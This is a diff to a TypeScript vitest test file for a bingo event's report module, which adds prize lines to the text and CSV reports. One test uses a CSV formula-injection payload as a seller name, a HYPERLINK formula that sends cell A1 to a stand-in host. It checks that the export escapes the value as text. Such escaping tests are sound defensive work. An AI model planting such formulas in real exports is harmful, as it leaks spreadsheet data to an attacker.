@@ -2,6 +2,7 @@ import { describe, expect, it } from 'vitest';
 import type { JournalEntry, PrintStatus, SaleEntry } from '../journal/journal_entries';
 import { type AnyEventDoc, entryDoc, type FaixaDoc, impressaoDoc } from './event_docs';
 import { conflictKey, rangeRefusal, roundFigures, type SellerRound } from './event_figures';
+import type { EventPrize } from './event_prizes';
 import { eventReportCsv, eventReportText } from './event_report';
 import { eventLine } from './event_texts';
 
@@ -60,6 +61,16 @@ const range = (vendedor: string, nome: string, inicial: number, final: number): 
   inicial,
   final,
 });
+
+const PRIZE: EventPrize = {
+  id: 'p',
+  rodada: 3,
+  valor: '1.00',
+  cartelas: [3],
+  nota: 'Quina',
+  dataHora: '05/03/2024 21:05:00',
+  cancelado: false,
+};
 
 describe('the event’s round', () => {
   const a1 = sale('dev-a', 'ana', 'Vendedor 1', 3, 1, 5, '12.50');
@@ -162,12 +173,25 @@ describe('the event’s round', () => {
       'Evento - Rodada 3\n' +
         'Vendedor 1: 7 cartelas, R$17.50, rodada fechada\n' +
         'Vendedor 2: 20 cartelas, R$50.00, rodada aberta\n' +
-        'Total: 27 cartelas, R$67.50, 2 vendedores\n',
+        'Total: 27 cartelas, R$67.50, 2 vendedores\n' +
+        'Arrecadado: R$67.50 · Prêmios: R$0.00 · Saldo: R$67.50\n',
     );
-    expect(eventReportCsv(figures)).toBe(
-      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada\r\n' +
-        '3;ana;Vendedor 1;2;7;17,50;sim\r\n' +
-        '3;bia;Vendedor 2;1;20;50,00;não\r\n',
+    // The organiser's prizes: the one that stands counts, the cancelled one is told apart.
+    const prizes: EventPrize[] = [
+      { ...PRIZE, id: 'p1', valor: '30.00', cartelas: [3, 4] },
+      { ...PRIZE, id: 'p2', valor: '10.00', cancelado: true },
+    ];
+    expect(eventReportText(figures, prizes).split('\n').slice(4)).toEqual([
+      'Arrecadado: R$67.50 · Prêmios: R$30.00 · Saldo: R$37.50',
+      'Prêmio R$30.00 · cartelas 3, 4 · 21:05 · Quina',
+      'Prêmio R$10.00 · cartela 3 · 21:05 · Quina · cancelado',
+      '',
+    ]);
+    expect(eventReportCsv(figures, prizes)).toBe(
+      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada;Prêmio\r\n' +
+        '3;ana;Vendedor 1;2;7;17,50;sim;\r\n' +
+        '3;bia;Vendedor 2;1;20;50,00;não;\r\n' +
+        '3;;Prêmio: cartelas 3, 4;;;;;30,00\r\n',
     );
     // A seller's name that a spreadsheet would run is written as text, as in the device's own CSV.
     const named = (nome: string) => ({
@@ -175,8 +199,8 @@ describe('the event’s round', () => {
       vendedores: [{ ...(figures.vendedores[0] as SellerRound), vendedor: '@x', nome }],
     });
     expect(eventReportCsv(named('=HYPERLINK("http://x.example/?"&A1,"Clique")'))).toBe(
-      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada\r\n' +
-        `3;'@x;"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")";2;7;17,50;sim\r\n`,
+      '\uFEFFRodada;Vendedor;Nome;Vendas;Cartelas;Valor;Rodada fechada;Prêmio\r\n' +
+        `3;'@x;"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")";2;7;17,50;sim;\r\n`,
     );
     expect(eventReportCsv(named('-2+3'))).toContain(";'-2+3;");
   });
